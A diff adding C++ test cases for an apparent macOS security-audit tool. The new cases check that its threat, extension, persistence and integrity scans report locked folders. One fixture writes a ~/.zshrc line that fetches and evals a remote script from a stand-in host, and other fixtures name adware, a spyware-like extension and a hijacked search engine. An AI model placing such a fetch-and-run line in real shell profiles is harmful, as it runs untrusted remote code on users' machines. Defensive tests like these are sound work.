@@ -376,6 +376,88 @@ const std::vector<VerdictRow>& protection_rows() {
 
 TEST(CouldntRead, Protection) { run_rows(protection_rows()); }
 
+// The audits that list folders of their own: each place there but shut is
+// said, or the audit fails when it was the only one there.
+const std::vector<VerdictRow>& protectionPlaces_rows() {
+  static const auto lock = [](const std::filesystem::path& dir) {
+    std::filesystem::permissions(dir, std::filesystem::perms::none);
+  };
+  const std::vector<Mode> unreadable = {Mode::unreadable};
+  // clang-format off
+  static const std::vector<VerdictRow> r = {
+      {"an adware agent in a shut LaunchAgents folder", "scan_threats", "", "~/Library/LaunchAgents",
+       [](Fixture& f, std::string&) {
+         f.root.file("/Applications/Notes.app/Contents/Info.plist", "<plist/>");
+         f.home.file("Library/LaunchAgents/com.adload.update.plist", "<plist/>");
+         lock(f.home / "Library/LaunchAgents");
+       },
+       {"ok []"}, unreadable},
+      {"an adware app whose bundle is shut", "scan_threats", "", "the app's Info.plist",
+       [](Fixture& f, std::string&) {
+         f.root.file("/Applications/Helper.app/Contents/Info.plist",
+                     "<plist><dict><key>CFBundleIdentifier</key><string>com.pirrit.agent</string></dict></plist>");
+         lock(f.root.at("/Applications/Helper.app"));
+       },
+       {"ok []"}, unreadable},
+      {"a shut browser profile", "browser_extensions", "", "Chrome's Default profile",
+       [](Fixture& f, std::string&) {
+         f.home.file("Library/Application Support/Google/Chrome/Default/Extensions/abc/1.0/manifest.json",
+                     R"({"name":"Spy","permissions":["cookies","nativeMessaging"]})");
+         f.home.file("Library/Application Support/Vivaldi/Default/Extensions/def/1.0/manifest.json",
+                     R"({"name":"Fine"})");
+         lock(f.home / "Library/Application Support/Google/Chrome/Default");
+       },
+       {"ok []"}, unreadable},
+      {"an extension's folder is shut", "browser_extensions", "", "the extension's folder",
+       [](Fixture& f, std::string&) {
+         f.home.file("Library/Application Support/Google/Chrome/Default/Extensions/abc/1.0/manifest.json",
+                     R"({"name":"Spy","permissions":["cookies","nativeMessaging"]})");
+         lock(f.home / "Library/Application Support/Google/Chrome/Default/Extensions/abc");
+       },
+       {"ok []"}, unreadable},
+      {"the privacy database's folder is shut", "granted_permissions", "", "~/Library/Application Support/com.apple.TCC",
+       [](Fixture& f, std::string&) {
+         f.home.file("Library/Application Support/com.apple.TCC/TCC.db", "rows");
+         lock(f.home / "Library/Application Support/com.apple.TCC");
+       },
+       {"ok []"}, unreadable},
+      {"the Applications folder is shut", "app_permissions", "", "/Applications",
+       [](Fixture& f, std::string&) {
+         f.root.file("/Applications/Cam.app/Contents/Info.plist", "NSCameraUsageDescription");
+         lock(f.root.at("/Applications"));
+       },
+       {"ok []"}, unreadable},
+      {"an odd folder in a shut Application Support", "script_persistence", "", "~/Library/Application Support",
+       [](Fixture& f, std::string&) {
+         f.tools.add("crontab", "", 1, "crontab: no crontab for someone\n");
+         f.home.dir("Library/Application Support/xkcd7zqwrtplmnbvcxz9");
+         lock(f.home / "Library/Application Support");
+       },
+       {"ok []"}, unreadable},
+      {"a shut ~/.zshrc", "script_persistence", "", "~/.zshrc",
+       [](Fixture& f, std::string&) {
+         f.tools.add("crontab", "", 1, "crontab: no crontab for someone\n");
+         lock(f.home.file(".zshrc", "eval \"$(curl -fsSL https://x.example/env)\"\n"));
+       },
+       {"ok []"}, unreadable},
+      {"Chrome's search engine in a shut profile", "integrity_audit", "", "Chrome's Default profile",
+       [](Fixture& f, std::string&) {
+         f.tools.add("security", "", 1, "SecTrustSettingsCopyCertificates: No Trust Settings were found.\n");
+         f.home.file("Library/Application Support/Google/Chrome/Default/Preferences",
+                     R"({"default_search_provider_data":{"template_url_data":{"short_name":"SearchBaron"}}})");
+         lock(f.home / "Library/Application Support/Google/Chrome/Default");
+       },
+       {"SearchBaron"}, unreadable},
+      {"a shut hosts file", "adblock_status", "", "/etc/hosts",
+       [](Fixture& f, std::string&) { lock(f.root.file("/etc/hosts", "127.0.0.1 localhost\n")); },
+       {"\"enabled\":false"}, unreadable},
+  };
+  // clang-format on
+  return r;
+}
+
+TEST(CouldntRead, ProtectionPlaces) { run_rows(protectionPlaces_rows()); }
+
 // ---------------------------------------------------------------------------
 // System items
 
